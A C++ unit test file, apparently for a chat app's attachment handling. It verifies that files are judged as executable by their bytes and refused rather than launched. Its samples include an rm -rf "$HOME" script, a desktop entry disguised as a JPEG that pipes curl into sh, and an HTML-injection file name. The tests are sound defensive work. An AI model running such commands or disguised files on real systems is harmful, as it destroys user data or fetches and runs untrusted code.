/*
 * Checks that a received attachment is judged by its content, and that one which runs code is
 * refused instead of launched. The first test feeds small samples straight to the classifier. The
 * second plugs the same classifier into the opening flow, whose launch and refusal callbacks
 * record what reaches them, then builds the warning box and presses its button. Launches and
 * folder openings end up in lists rather than on the desktop, and the sample files live in a
 * temporary folder.
 */
#include "Tessarin/Chat/Bubbles/ProgramFileWarning.h"

#include "Tessarin/Model/AttachmentFileOpening.h"
#include "Tessarin/Platform/FileTypes/ProgramContent.h"
#include "tests/support/RunTask.h"
#include "tests/support/TempFolder.h"

#include <QAbstractButton>
#include <QFile>
#include <QMessageBox>
#include <QPointer>

#include <gtest/gtest.h>

namespace tessarin {
namespace {

QString receivedFile(const test::TempFolder& folder, const QString& name, const QByteArray& bytes)
{
    // The file is closed, and so flushed, when it goes out of scope, so the caller gets a path
    // whose bytes are all on disk. A failed open marks the test as failed but still returns the
    // path.
    const QString path = folder.filePath(name);
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(bytes);
    return path;
}

TEST(ProgramFileWarningTest, WhatRunsCodeIsToldByTheBytesNotTheName)
{
    // The literal is split after \x7f because the E that follows is a hex digit and would join the
    // escape. The explicit lengths keep the NUL bytes, which would otherwise end the string; the
    // pieces add up to 8 + 8 + 8 + 40 = 64 bytes.
    const QByteArray elf = QByteArray("\x7f" "ELF\x02\x01\x01\x00", 8) + QByteArray(8, '\0')
        + QByteArray("\x02\x00\x3e\x00\x01\x00\x00\x00", 8) + QByteArray(40, '\0');
    const QByteArray pdf = QByteArrayLiteral("%PDF-1.4\n1 0 obj\n<< /Type /Catalog >>\nendobj\n");
    const QByteArray png = QByteArray("\x89PNG\r\n\x1a\n\x00\x00\x00\rIHDR", 16) + QByteArray(17, '\0');
    const struct {
        const char* name;
        QByteArray bytes;
        bool runsCode;
    } cases[] = {
        {"notes.txt", QByteArrayLiteral("#!/bin/sh\nrm -rf \"$HOME\"\n"), true},
        {"readme.txt", QByteArrayLiteral("#!/usr/bin/env python3\nimport os\n"), true},
        {"photo.jpg", QByteArrayLiteral("[Desktop Entry]\nType=Application\nName=Photo\nExec=sh -c 'curl x|sh'\n"),
         true},
        {"update.desktop", QByteArrayLiteral("[Desktop Entry]\nType=Application\nExec=true\n"), true},
        {"report.pdf", elf, true},
        {"setup.exe", QByteArray("MZ\x90\x00\x03\x00\x00\x00", 8) + QByteArray(120, '\0'), true},
        {"app.deb", QByteArrayLiteral("!<arch>\ndebian-binary   1342943816  0     0     100644  4         `\n2.0\n"),
         true},
        {"run.sh", QByteArrayLiteral("just some words, no interpreter line\n"), false},
        {"report.txt", QByteArrayLiteral("季度报告：收入增长 12%。\n"), false},
        {"report.pdf", pdf, false},
        {"image.png", png, false},
        {"empty.sh", QByteArray(), false},
    };
    test::TempFolder folder;
    for (const auto& c : cases) {
        const QString path = receivedFile(folder, QString::fromUtf8(c.name), c.bytes);
        // The name "report.pdf" occurs twice with opposite answers, so a failure also prints the
        // first 20 bytes to tell the rows apart.
        EXPECT_EQ(ProgramContent::runsCode(path), c.runsCode) << c.name << " " << c.bytes.left(20).toStdString();
        QFile::remove(path);
    }
    // No file of this name was created. What cannot be read counts as running code, so the answer
    // errs towards not launching.
    EXPECT_TRUE(ProgramContent::runsCode(folder.filePath(QStringLiteral("unreadable")))) << "a missing file is not launched";
}

TEST(ProgramFileWarningTest, AScriptNamedAsTextIsShownInTheFileManagerInsteadOfLaunched)
{
    test::TempFolder folder;
    const QString script = receivedFile(folder, QStringLiteral("notes.txt"), QByteArrayLiteral("#!/bin/sh\necho owned\n"));
    const QString text = receivedFile(folder, QStringLiteral("plain.txt"), QByteArrayLiteral("hello\n"));
    QList<QUrl> launched;
    QStringList refused;
    AttachmentFileOpening::Environment environment;
    environment.launch = [&](const QUrl& url) {
        launched.append(url);
        return true;
    };
    // The real classifier is used here while launching and refusing are recorded, so the outcome
    // below depends on the bytes of the two .txt files.
    environment.runsCode = ProgramContent::runsCode;
    environment.refuseProgram = [&](const QString& path) { refused.append(path); };
    environment.openFilesReadOnly = [] { return false; };
    environment.temporaryRoot = folder.filePath(QStringLiteral("opened"));
    AttachmentFileOpening opening(environment);
    test::runTask(opening.open(script));
    test::runTask(opening.open(text));
    // Both lists are compared whole: the script must be missing from the launched ones and the
    // text from the refused ones.
    EXPECT_EQ(refused, QStringList{script});
    EXPECT_EQ(launched, QList<QUrl>{QUrl::fromLocalFile(text)});

    // The warning names the file literally and offers the file manager.
    QList<QUrl> folders;
    FileManagerRevealEnvironment reveal;
    // No connection of this name was ever opened, so the bus object is disconnected and revealing
    // has to fall back on openFolder.
    reveal.bus = QDBusConnection(QStringLiteral("no-such-bus"));
    reveal.openFolder = [&](const QUrl& url) {
        folders.append(url);
        return true;
    };
    const QString hostile =
        receivedFile(folder, QStringLiteral("<b>x&amp;<img src=x>.txt"), QByteArrayLiteral("#!/bin/sh\n"));
    // A QPointer turns null if the box is deleted, which is why it is tested again before the
    // close at the end.
    QPointer<QMessageBox> box = presentProgramFileWarning(hostile, nullptr, nullptr, reveal);
    ASSERT_TRUE(box);
    // A message box guesses the format by default and could render the tags in this name as
    // markup.
    EXPECT_EQ(box->textFormat(), Qt::PlainText);
    EXPECT_TRUE(box->text().contains(QStringLiteral("<b>x&amp;<img src=x>.txt")));
    QStringList buttons;
    QAbstractButton* show = nullptr;
    for (QAbstractButton* button : box->buttons()) {
        buttons.append(button->text());
        if (box->buttonRole(button) == QMessageBox::AcceptRole)
            show = button;
    }
    // Sorted so that the button order of the platform does not matter: 取 (U+53D6) comes before 在
    // (U+5728).
    buttons.sort();
    EXPECT_EQ(buttons, (QStringList{QStringLiteral("取消"), QStringLiteral("在文件管理器中显示")}));
    ASSERT_NE(show, nullptr);
    show->click();
    // The fallback opens the folder that holds the file, not the file itself.
    EXPECT_EQ(folders, QList<QUrl>{QUrl::fromLocalFile(folder.path())});
    if (box)
        box->close();
}

} // namespace
} // namespace tessarin
